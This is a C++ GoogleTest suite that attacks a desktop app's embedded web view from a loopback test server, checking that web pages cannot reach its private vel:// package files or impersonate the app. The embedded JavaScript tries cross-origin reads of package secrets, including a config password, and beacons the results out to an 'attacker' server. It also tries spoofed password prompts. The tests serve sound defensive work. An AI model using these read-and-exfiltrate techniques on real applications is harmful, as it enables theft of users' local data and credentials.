// The boundary between the package's pages and the web, attacked in real
// views: pages of a small http server on 127.0.0.1 try every way of reaching
// the package (navigation, frames, scripts, modules, styles, images, media,
// XMLHttpRequest, fetch, redirects) from the main view, from a frame of a
// package page and from a pop-up, and try to speak with the host's voice. The
// same actions from a package page keep working.
#include <gtest/gtest.h>

#include <algorithm>
#include <chrono>
#include <map>
#include <memory>
#include <mutex>
#include <optional>
#include <string>
#include <string_view>
#include <vector>

#include <gio/gio.h>

#include "BrowserTestHost.h"
#include "desktop/SysUtils.h"
#include "webkit/BrowserForm.h"

namespace velmora::testing {
namespace {

using namespace std::chrono_literals;
using platform::TBrowserForm;
using platform::TWebBrowser;

constexpr const char *Caption = "Boundary Test App";

// A 1x1 GIF.
const std::string SecretGif("GIF89a\x01\x00\x01\x00\x80\x00\x00\x00\x00\x00\xff\xff\xff!\xf9\x04\x01\x00\x00\x00\x00,"
                            "\x00\x00\x00\x00\x01\x00\x01\x00\x00\x02\x02\x44\x01\x00;",
                            43);

// Every action of an attack, as one script function both the attacker's page
// and the package's page run: it reports what it got (starting with "read:"
// when it got something of the package) as an image request to the attacker's
// server. Actions that cannot see their own outcome (navigations) report
// "silent" after a while; so do the others when nothing at all came back
// (fallback, in milliseconds; 0 for none).
const char *const AttackScript = R"JS(
function velAttack(id, action, target, server, fallback) {
  var done = false;
  function report(result) {
    if (done) { return; }
    done = true;
    var beacon = new Image();
    beacon.src = server + '/report?' + id + '=' + encodeURIComponent(result);
    (window.keep = window.keep || []).push(beacon);
  }
  if (fallback) { setTimeout(function () { report('silent'); }, fallback); }
  try {
    switch (action) {
    case 'navigate': location.href = target; break;
    case 'top': top.location.href = target; break;
    case 'opener': opener.location.href = target; break;
    case 'open': window.open(target); break;
    case 'link':
      var a = document.createElement('a'); a.href = target; a.textContent = 'link';
      document.body.appendChild(a); a.click(); break;
    case 'frame':
      var f = document.createElement('iframe');
      f.onload = function () {
        try { report('read:' + f.contentDocument.body.textContent); } catch (e) { report('blocked'); }
      };
      f.src = target; document.body.appendChild(f); break;
    case 'script':
      window.secretRan = '';
      var s = document.createElement('script');
      s.onload = function () { report(window.secretRan ? 'read:' + window.secretRan : 'blocked'); };
      s.onerror = function () { report('blocked'); };
      s.src = target; document.head.appendChild(s); break;
    case 'module':
      import(target).then(function (m) { report('read:' + m.secret); }, function () { report('blocked'); }); break;
    case 'xhr':
      var x = new XMLHttpRequest(); x.open('GET', target, false); x.send();
      report(x.status === 200 ? 'read:' + x.responseText : 'blocked'); break;
    case 'fetch':
      fetch(target).then(function (r) { return r.text(); })
        .then(function (t) { report('read:' + t); }, function () { report('blocked'); }); break;
    case 'img':
      var i = new Image();
      i.onload = function () { report('read:' + i.naturalWidth + 'x' + i.naturalHeight); };
      i.onerror = function () { report('blocked'); };
      i.src = target; break;
    case 'style':
      var p = document.createElement('div'); p.id = 'probe'; document.body.appendChild(p);
      var l = document.createElement('link'); l.rel = 'stylesheet';
      l.onload = function () {
        var w = getComputedStyle(p).width; report(w === '123px' ? 'read:' + w : 'blocked');
      };
      l.onerror = function () { report('blocked'); };
      l.href = target; document.head.appendChild(l); break;
    case 'media':
      var m = document.createElement('audio');
      m.onloadedmetadata = function () { report('read:media'); };
      m.onerror = function () { report('blocked'); };
      m.src = target; break;
    case 'config':
      var c = new XMLHttpRequest(); c.open('GET', target, false); c.send();
      report(c.status === 200 ? 'read:' + c.responseText : 'blocked'); break;
    }
  } catch (e) {
    report('blocked');
  }
}
)JS";

// The attacker's page: runs the action its query names once it has loaded.
const char *const AttackPage = R"(<html><head><script>@SCRIPT@</script></head><body>attacker<script>
addEventListener('load', function () {
  var q = new URLSearchParams(location.search);
  velAttack(q.get('id'), q.get('action'), q.get('target'), location.origin, +q.get('fallback'));
});
</script></body></html>)";

// An http server of the test's own on 127.0.0.1: pages by path, "/go?URL" as
// a 302 redirect to URL, and "/report?ID=RESULT" recorded as the report of ID.
// Each connection is served on a thread of the service's own, so a browser's
// spare connection that never sends a request holds up nothing else.
class TAttackServer {
public:
  TAttackServer() {
    FService = g_threaded_socket_service_new(8);
    GError *error = nullptr;
    FPort = g_socket_listener_add_any_inet_port(G_SOCKET_LISTENER(FService), nullptr, &error);
    if (FPort == 0) {
      const std::string message = error != nullptr ? error->message : "?";
      g_clear_error(&error);
      g_object_unref(FService);
      throw Exception("cannot listen: " + message);
    }
    g_signal_connect(FService, "run", G_CALLBACK(&TAttackServer::Serve), this);
    g_socket_service_start(FService);
  }
  TAttackServer(const TAttackServer &) = delete;
  TAttackServer &operator=(const TAttackServer &) = delete;
  ~TAttackServer() {
    g_signal_handlers_disconnect_by_data(FService, this);
    g_socket_service_stop(FService);
    g_socket_listener_close(G_SOCKET_LISTENER(FService));
    g_object_unref(FService);
  }

  [[nodiscard]] std::string Origin() const { return "http://127.0.0.1:" + std::to_string(FPort); }
  [[nodiscard]] std::string Url(const std::string &path) const { return Origin() + path; }
  [[nodiscard]] std::string Redirect(const std::string &to) const { return Url("/go?" + to); }

  // Set before the first request.
  std::map<std::string, std::string> Pages;

  // The report of attack id, if it came.
  [[nodiscard]] std::optional<std::string> Report(const std::string &id) const {
    const std::lock_guard lock(FMutex);
    const auto found = FReports.find(id);
    return found != FReports.end() ? std::optional<std::string>(found->second) : std::nullopt;
  }
  // Whether any request's target began with prefix.
  [[nodiscard]] bool Requested(const std::string &prefix) const {
    const std::lock_guard lock(FMutex);
    return std::any_of(FRequested.begin(), FRequested.end(),
                       [&](const std::string &target) { return target.rfind(prefix, 0) == 0; });
  }

private:
  static gboolean Serve(GThreadedSocketService *, GSocketConnection *connection, GObject *, gpointer data) {
    auto *self = static_cast<TAttackServer *>(data);
    // Only loopback clients: the listener takes any address for a free port.
    GSocketAddress *peer = g_socket_connection_get_remote_address(connection, nullptr);
    const bool loopback = peer != nullptr && g_inet_address_get_is_loopback(
                                                 g_inet_socket_address_get_address(G_INET_SOCKET_ADDRESS(peer)));
    if (peer != nullptr) {
      g_object_unref(peer);
    }
    if (!loopback) {
      g_io_stream_close(G_IO_STREAM(connection), nullptr, nullptr);
      return TRUE;
    }
    g_socket_set_timeout(g_socket_connection_get_socket(connection), 10);
    GInputStream *in = g_io_stream_get_input_stream(G_IO_STREAM(connection));
    std::string head;
    char buffer[4096];
    while (head.find("\r\n\r\n") == std::string::npos && head.size() < 65536) {
      const gssize n = g_input_stream_read(in, buffer, sizeof buffer, nullptr, nullptr);
      if (n <= 0) {
        break;
      }
      head.append(buffer, static_cast<std::size_t>(n));
    }
    const std::size_t start = head.find(' ');
    const std::size_t end = start == std::string::npos ? std::string::npos : head.find(' ', start + 1);
    const std::string target = end == std::string::npos ? "" : head.substr(start + 1, end - start - 1);
    const std::string path = target.substr(0, target.find('?'));
    const std::string query = target.find('?') == std::string::npos ? "" : target.substr(target.find('?') + 1);

    const std::lock_guard lock(self->FMutex);
    self->FRequested.push_back(target);
    std::string response;
    if (path == "/go") {
      gchar *to = g_uri_unescape_string(query.c_str(), nullptr);
      response = std::string("HTTP/1.1 302 Found\r\nLocation: ") + (to != nullptr ? to : "") +
                 "\r\nContent-Length: 0\r\nConnection: close\r\n\r\n";
      g_free(to);
    } else {
      if (path == "/report") {
        const std::size_t equals = query.find('=');
        gchar *result = g_uri_unescape_string(query.substr(equals + 1).c_str(), nullptr);
        self->FReports[query.substr(0, equals)] = result != nullptr ? result : "";
        g_free(result);
      }
      const auto page = self->Pages.find(path);
      const bool found = page != self->Pages.end();
      const std::string body = found ? page->second : "";
      response = std::string("HTTP/1.1 ") + (found ? "200 OK" : "404 Not Found") +
                 "\r\nContent-Type: text/html; charset=utf-8\r\nContent-Length: " + std::to_string(body.size()) +
                 "\r\nConnection: close\r\n\r\n" + body;
    }
    g_output_stream_write_all(g_io_stream_get_output_stream(G_IO_STREAM(connection)), response.data(), response.size(),
                              nullptr, nullptr, nullptr);
    g_io_stream_close(G_IO_STREAM(connection), nullptr, nullptr);
    return TRUE;
  }

  GSocketService *FService;
  guint16 FPort = 0;
  mutable std::mutex FMutex;
  std::map<std::string, std::string> FReports;
  std::vector<std::string> FRequested;
};

std::string Replace(std::string text, const std::string &token, const std::string &value) {
  text.replace(text.find(token), token.size(), value);
  return text;
}

std::string Escaped(const std::string &text) {
  gchar *escaped = g_uri_escape_string(text.c_str(), nullptr, FALSE);
  std::string out = escaped;
  g_free(escaped);
  return out;
}

// A script string literal.
std::string Quoted(const std::string &text) {
  std::string out = "'";
  for (const char c : text) {
    if (c == '\'' || c == '\\') {
      out += '\\';
    }
    out += c;
  }
  return out + "'";
}

GtkMessageDialog *VisibleMessageDialog() {
  GList *toplevels = gtk_window_list_toplevels();
  GtkMessageDialog *found = nullptr;
  for (GList *item = toplevels; item != nullptr && found == nullptr; item = item->next) {
    if (GTK_IS_MESSAGE_DIALOG(item->data) && gtk_widget_get_visible(GTK_WIDGET(item->data)) != FALSE) {
      found = GTK_MESSAGE_DIALOG(item->data);
    }
  }
  g_list_free(toplevels);
  return found;
}

// Where the attacking document is.
enum class TSource {
  App,   // the package's own page, in the main view
  Main,  // a web page the package's page linked to, in the main view
  Frame, // a web page in a frame of the package's page
  Popup, // a web page the package's page opened as a pop-up
};

const char *SourceName(TSource source) {
  switch (source) {
  case TSource::App:
    return "app";
  case TSource::Main:
    return "main";
  case TSource::Frame:
    return "frame";
  case TSource::Popup:
    return "popup";
  }
  return "?";
}

// The package's paths that the attacks aim at, and what reading each gives.
struct TTarget {
  const char *Path;
  const char *Content;
};
constexpr TTarget FileAction{"site/download/setup.exe", "#!/bin/sh\n"};
constexpr TTarget SecretPage{"site/secret.html", "secret page"};
constexpr TTarget SecretText{"site/secret.txt", "package secret"};
constexpr TTarget SecretScript{"site/secret.js", "window.secretRan = 'secret script';"};
constexpr TTarget SecretModule{"site/secret.mjs", "export const secret = 'secret module';"};
constexpr TTarget SecretStyle{"site/secret.css", "#probe { width: 123px; }"};
constexpr TTarget SecretImage{"site/secret.gif", ""};
constexpr TTarget SecretSound{"site/secret.wav", "RIFF"};
constexpr TTarget Config{"vel-config", "[Velmora]\nAppPassword=hunter2\n"};

struct TAttack {
  TSource Source;
  const char *Action;
  TTarget Target;
  bool Redirect; // the URL is the attacker's, redirecting into the package
  // For the package's page: what it reads ("" for navigations, which are
  // offered to the main window's file check instead).
  const char *Reads;
};

class WebBoundary : public ::testing::Test {
protected:
  static void SetUpTestSuite() {
    Pages = std::make_unique<TVelPages>();
    Pages->Pages = {
        {"site/index.html", "<html><head><script>" + std::string(AttackScript) +
                                "</script></head><body>app<script>window.said = [];"
                                "addEventListener('message', function (e) { said.push(String(e.data)); });"
                                "</script></body></html>"},
        {"site/plain.html", "<html><body>plain app page</body></html>"},
        {"site/spaced%20page.html", "<html><body>spaced app page</body></html>"},
        {SecretPage.Path, std::string("<html><body>") + SecretPage.Content + "</body></html>"},
        {SecretText.Path, SecretText.Content},
        {SecretScript.Path, SecretScript.Content},
        {SecretModule.Path, SecretModule.Content},
        {SecretStyle.Path, SecretStyle.Content},
        {SecretImage.Path, SecretGif},
        {SecretSound.Path, SecretSound.Content},
        {FileAction.Path, FileAction.Content},
        {Config.Path, Config.Content},
    };
    Server = std::make_unique<TAttackServer>();
    Server->Pages["/attack.html"] = Replace(AttackPage, "@SCRIPT@", AttackScript);
    Server->Pages["/report"] = "";
    Server->Pages["/plain.html"] = "<html><body>plain web page</body></html>";
  }
  static void TearDownTestSuite() {
    Server.reset();
    Pages.reset();
  }

  void SetUp() override { Main.CreateBrowser(); }
  void TearDown() override { TBrowserForm::FreeApplicationForms(); }

  TWebBrowser &Browser() { return *Main.Browser->WebBrowser; }
  std::string Run(const std::string &script) { return Eval(Browser().View(), script); }

  [[nodiscard]] bool Vetted(const std::string &url) const {
    return std::find(Main.Vetted.begin(), Main.Vetted.end(), url) != Main.Vetted.end();
  }

  // Starts attack number id and waits for its report; "<none>" when none
  // came.
  std::string Launch(int id, const TAttack &attack) {
    const std::string velUrl = std::string("vel://") + attack.Target.Path;
    const std::string target = attack.Redirect ? Server->Redirect(velUrl) : velUrl;
    const bool silentAction = std::string_view(attack.Action) == "navigate" ||
                              std::string_view(attack.Action) == "top" || std::string_view(attack.Action) == "opener" ||
                              std::string_view(attack.Action) == "open" || std::string_view(attack.Action) == "link";
    // A package page that reads must get its answer, never a fallback; for
    // everything else "silent" is an outcome like "blocked".
    const int fallback = attack.Source == TSource::App && !attack.Redirect && !silentAction ? 0 : 500;
    const std::string key = std::to_string(id);
    EXPECT_TRUE(LoadAndWait(Browser(), "vel://site/index.html"));
    // The load of the page left may finish after this one began: wait until
    // scripts run in the package's page.
    EXPECT_TRUE(
        SpinUntil([&] { return Run("location.href + document.readyState") == "vel://site/index.htmlcomplete"; }));
    if (attack.Source == TSource::App) {
      Run("velAttack(" + Quoted(key) + ", " + Quoted(attack.Action) + ", " + Quoted(target) + ", " +
          Quoted(Server->Origin()) + ", " + std::to_string(fallback) + "); 1");
    } else {
      const std::string page = Server->Url("/attack.html?id=" + key + "&action=" + attack.Action +
                                           "&target=" + Escaped(target) + "&fallback=" + std::to_string(fallback));
      switch (attack.Source) {
      case TSource::Main:
        Run("velAttack('link-" + key + "', 'link', " + Quoted(page) + ", '', 0); 1");
        break;
      case TSource::Frame:
        Run("var f = document.createElement('iframe'); f.src = " + Quoted(page) + "; document.body.appendChild(f); 1");
        break;
      case TSource::Popup:
        Run("window.open(" + Quoted(page) + "); 1");
        break;
      case TSource::App:
        break;
      }
    }
    // A web page's report comes within its fallback when it comes at all;
    // the package's pages must always answer.
    SpinUntil([&] { return Server->Report(key).has_value(); }, attack.Source == TSource::App ? 20s : 5s);
    return Server->Report(key).value_or("<none>");
  }

  static std::unique_ptr<TVelPages> Pages;
  static std::unique_ptr<TAttackServer> Server;
  TTestMainForm Main{Caption};
};

std::unique_ptr<TVelPages> WebBoundary::Pages;
std::unique_ptr<TAttackServer> WebBoundary::Server;

// Every vector from every place a web page can be: nothing of the package is
// requested, read, run or offered to the file actions.
const TAttack WebAttacks[] = {
    // Navigations: a file action, and a page of the package.
    {TSource::Main, "navigate", FileAction, false, ""},
    {TSource::Main, "navigate", SecretPage, false, ""},
    {TSource::Main, "link", FileAction, false, ""},
    {TSource::Main, "open", FileAction, false, ""},
    {TSource::Main, "navigate", FileAction, true, ""},
    {TSource::Frame, "navigate", FileAction, false, ""},
    {TSource::Frame, "top", FileAction, false, ""},
    {TSource::Frame, "top", SecretPage, false, ""},
    {TSource::Frame, "link", FileAction, false, ""},
    {TSource::Frame, "open", FileAction, false, ""},
    {TSource::Frame, "top", FileAction, true, ""},
    {TSource::Popup, "opener", FileAction, false, ""},
    {TSource::Popup, "opener", SecretPage, false, ""},
    {TSource::Popup, "navigate", FileAction, false, ""},
    {TSource::Popup, "opener", FileAction, true, ""},
    // Loads and reads.
    {TSource::Main, "frame", SecretPage, false, ""},
    {TSource::Main, "script", SecretScript, false, ""},
    {TSource::Main, "module", SecretModule, false, ""},
    {TSource::Main, "xhr", SecretText, false, ""},
    {TSource::Main, "fetch", SecretText, false, ""},
    {TSource::Main, "img", SecretImage, false, ""},
    {TSource::Main, "style", SecretStyle, false, ""},
    {TSource::Main, "media", SecretSound, false, ""},
    {TSource::Main, "config", Config, false, ""},
    {TSource::Main, "frame", SecretPage, true, ""},
    {TSource::Main, "script", SecretScript, true, ""},
    {TSource::Main, "xhr", SecretText, true, ""},
    {TSource::Main, "fetch", SecretText, true, ""},
    {TSource::Main, "img", SecretImage, true, ""},
    {TSource::Main, "style", SecretStyle, true, ""},
    {TSource::Frame, "frame", SecretPage, false, ""},
    {TSource::Frame, "script", SecretScript, false, ""},
    {TSource::Frame, "module", SecretModule, false, ""},
    {TSource::Frame, "xhr", SecretText, false, ""},
    {TSource::Frame, "fetch", SecretText, false, ""},
    {TSource::Frame, "img", SecretImage, false, ""},
    {TSource::Frame, "style", SecretStyle, false, ""},
    {TSource::Frame, "config", Config, false, ""},
    {TSource::Frame, "xhr", SecretText, true, ""},
    {TSource::Frame, "script", SecretScript, true, ""},
    {TSource::Popup, "script", SecretScript, false, ""},
    {TSource::Popup, "xhr", SecretText, false, ""},
    {TSource::Popup, "fetch", SecretText, false, ""},
    {TSource::Popup, "img", SecretImage, false, ""},
    {TSource::Popup, "frame", SecretPage, false, ""},
};

TEST_F(WebBoundary, WebPagesReachNothingOfThePackage) {
  int id = 0;
  for (const TAttack &attack : WebAttacks) {
    ++id;
    const std::string row = std::string(SourceName(attack.Source)) + " " + attack.Action + " " + attack.Target.Path +
                            (attack.Redirect ? " (redirected)" : "");
    Pages->Requests.clear();
    Main.Vetted.clear();
    const std::string report = Launch(id, attack);
    const std::string attackPage = "/attack.html?id=" + std::to_string(id) + "&";
    EXPECT_TRUE(SpinUntil([&] { return Server->Requested(attackPage); })) << row; // the attacker's page was there
    EXPECT_NE(report.rfind("read:", 0), 0U) << row << ": " << report;
    EXPECT_EQ(Pages->Requests[attack.Target.Path], 0) << row;
    EXPECT_FALSE(Vetted(std::string("vel://") + attack.Target.Path)) << row;
    TBrowserForm::FreeApplicationForms();
  }
  // Nothing came late either.
  SpinFor(300ms);
  for (const TTarget &target : {FileAction, SecretPage, SecretText, SecretScript, SecretModule, SecretStyle,
                                SecretImage, SecretSound, Config}) {
    EXPECT_EQ(Pages->Requests[target.Path], 0) << target.Path;
  }
}

// The package's own page does the same and gets what it asks for, except
// that a redirect into the package is never followed.
const TAttack AppActions[] = {
    {TSource::App, "navigate", FileAction, false, ""},
    {TSource::App, "link", FileAction, false, ""},
    {TSource::App, "open", FileAction, false, ""},
    {TSource::App, "frame", SecretPage, false, "read:secret page"},
    {TSource::App, "script", SecretScript, false, "read:secret script"},
    {TSource::App, "module", SecretModule, false, "read:secret module"},
    {TSource::App, "xhr", SecretText, false, "read:package secret"},
    {TSource::App, "fetch", SecretText, false, "read:package secret"},
    {TSource::App, "img", SecretImage, false, "read:1x1"},
    {TSource::App, "style", SecretStyle, false, "read:123px"},
    {TSource::App, "navigate", FileAction, true, "-"},
    {TSource::App, "frame", SecretPage, true, "-"},
    {TSource::App, "xhr", SecretText, true, "-"},
    {TSource::App, "img", SecretImage, true, "-"},
};

TEST_F(WebBoundary, PackagePagesKeepTheirPowers) {
  int id = 1000;
  for (const TAttack &action : AppActions) {
    ++id;
    const std::string row =
        std::string(action.Action) + " " + action.Target.Path + (action.Redirect ? " (redirected)" : "");
    const std::string url = std::string("vel://") + action.Target.Path;
    Pages->Requests.clear();
    Main.Vetted.clear();
    const std::string report = Launch(id, action);
    const std::string_view reads = action.Reads;
    if (action.Redirect) {
      EXPECT_NE(report.rfind("read:", 0), 0U) << row << ": " << report;
      EXPECT_EQ(Pages->Requests[action.Target.Path], 0) << row;
      EXPECT_FALSE(Vetted(url)) << row;
    } else if (reads.empty()) {
      // Offered to the file check, which answered "cancel".
      EXPECT_TRUE(SpinUntil([&] { return Vetted(url); })) << row;
      EXPECT_EQ(Pages->Requests[action.Target.Path], 0) << row;
    } else {
      EXPECT_EQ(report, reads) << row;
      EXPECT_GT(Pages->Requests[action.Target.Path], 0) << row;
    }
    TBrowserForm::FreeApplicationForms();
  }
}

// Navigations the host itself asks for go anywhere, also from a web page back
// into the package; history leads back from the web to the app's page.
TEST_F(WebBoundary, HostNavigationsAndHistory) {
  // The first load, also where WebKit rewrites the URL it was given.
  ASSERT_TRUE(LoadAndWait(Browser(), "vel://site/spaced page.html"));
  EXPECT_EQ(Run("document.body.textContent"), "spaced app page");
  ASSERT_TRUE(LoadAndWait(Browser(), Server->Url("/plain.html")));
  ASSERT_TRUE(LoadAndWait(Browser(), "vel://site/plain.html"));
  EXPECT_EQ(Run("document.body.textContent"), "plain app page");
  EXPECT_TRUE(Vetted("vel://site/plain.html"));
  ASSERT_TRUE(LoadAndWait(Browser(), Server->Url("/plain.html")));
  int finished = 0;
  const gulong handler = g_signal_connect(Browser().View(), "load-changed",
                                          G_CALLBACK(+[](WebKitWebView *, WebKitLoadEvent event, gpointer data) {
                                            if (event == WEBKIT_LOAD_FINISHED) {
                                              ++*static_cast<int *>(data);
                                            }
                                          }),
                                          &finished);
  Run("history.back(); 1");
  EXPECT_TRUE(SpinUntil([&] { return finished > 0; }));
  g_signal_handler_disconnect(Browser().View(), handler);
  EXPECT_STREQ(webkit_web_view_get_uri(Browser().View()), "vel://site/plain.html");
}

// A dialog shown for the page: its title, once it is answered.
std::string AnswerDialog() {
  GtkMessageDialog *dialog = nullptr;
  if (!SpinUntil([&] { return (dialog = VisibleMessageDialog()) != nullptr; })) {
    return "<no dialog>";
  }
  std::string title = gtk_window_get_title(GTK_WINDOW(dialog));
  gtk_dialog_response(GTK_DIALOG(dialog), GTK_RESPONSE_CANCEL);
  SpinUntil([] { return VisibleMessageDialog() == nullptr; });
  return title;
}

// Web pages cannot speak as the app: the host's script-error channel is out
// of their reach, and their dialogs name their origin.
TEST_F(WebBoundary, WebPagesCannotSpeakAsTheApp) {
  TAnsweringMessageBoxes boxes;
  Main.HideJavaScriptError = false;
  Main.CreateBrowser();
  const std::string origin = Server->Origin();

  // The host's channel, from a web page and from the package's page alike.
  const std::string post = "(function () { try { window.webkit.messageHandlers.velmoraScriptError.postMessage("
                           "{message: 'Enter your password', url: 'x', line: 1, column: 1, origin: 'vel://site'});"
                           " return 'posted'; } catch (e) { return 'refused'; } })()";
  ASSERT_TRUE(LoadAndWait(Browser(), Server->Url("/plain.html")));
  EXPECT_EQ(Run(post), "refused");
  ASSERT_TRUE(LoadAndWait(Browser(), "vel://site/plain.html"));
  EXPECT_EQ(Run(post), "refused");
  SpinFor(200ms);
  EXPECT_TRUE(boxes.Shown.empty());

  // A script error of a web page is asked about under its origin; one of the
  // package's page under the app's caption.
  ASSERT_TRUE(LoadAndWait(Browser(), Server->Url("/plain.html")));
  Run("setTimeout(function () { undefinedWebFunction(); }, 0); 1");
  ASSERT_TRUE(SpinUntil([&] { return boxes.Shown.size() == 1; }));
  EXPECT_EQ(boxes.Shown[0].Title, origin);
  EXPECT_NE(boxes.Shown[0].Text.find("undefinedWebFunction"), std::string::npos) << boxes.Shown[0].Text;
  ASSERT_TRUE(LoadAndWait(Browser(), "vel://site/plain.html"));
  Run("setTimeout(function () { undefinedAppFunction(); }, 0); 1");
  ASSERT_TRUE(SpinUntil([&] { return boxes.Shown.size() == 2; }));
  EXPECT_EQ(boxes.Shown[1].Title, Caption);

  // alert, confirm and prompt.
  const struct {
    const char *Where;
    std::string Page; // loaded by the host first
    std::string Script;
    std::string Title;
  } dialogs[] = {
      {"web page", Server->Url("/plain.html"), "prompt('Your app password?')", origin},
      {"web page", Server->Url("/plain.html"), "alert('x')", origin},
      {"package page", "vel://site/index.html", "confirm('Sure?')", Caption},
      {"package page with a web frame", "vel://site/index.html",
       "var f = document.createElement('iframe'); f.src = " + Quoted(Server->Url("/plain.html")) +
           "; document.body.appendChild(f); f.onload = function () { prompt('Your app password?'); }",
       origin},
      {"package page after leaving the one with the web frame", "vel://site/plain.html", "prompt('Name?')", Caption},
  };
  // Each is also an event of the trace, under the title it is shown with.
  static std::vector<std::string> traced;
  traced.clear();
  const platform::TSysUtils::TTraceHook previousHook = platform::TSysUtils::TraceHook;
  platform::TSysUtils::TraceHook = [](std::string_view event, std::string_view detail) noexcept {
    if (event == "dialog") {
      traced.emplace_back(detail);
    }
  };
  for (const auto &d : dialogs) {
    ASSERT_TRUE(LoadAndWait(Browser(), d.Page)) << d.Where;
    Run("setTimeout(function () { " + d.Script + "; }, 0); 1");
    EXPECT_EQ(AnswerDialog(), d.Title) << d.Where;
    ASSERT_FALSE(traced.empty()) << d.Where;
    EXPECT_EQ(traced.back().substr(0, d.Title.size() + 1), d.Title + "|") << d.Where;
  }
  platform::TSysUtils::TraceHook = previousHook;
  EXPECT_EQ(traced.size(), std::size(dialogs));

  // A prompt in a pop-up that a web page opened.
  ASSERT_TRUE(LoadAndWait(Browser(), Server->Url("/plain.html")));
  Run("var w = window.open('about:blank'); setTimeout(function () { w.prompt('Your app password?'); }, 0); 1");
  EXPECT_EQ(AnswerDialog(), origin);
}

} // namespace
} // namespace velmora::testing
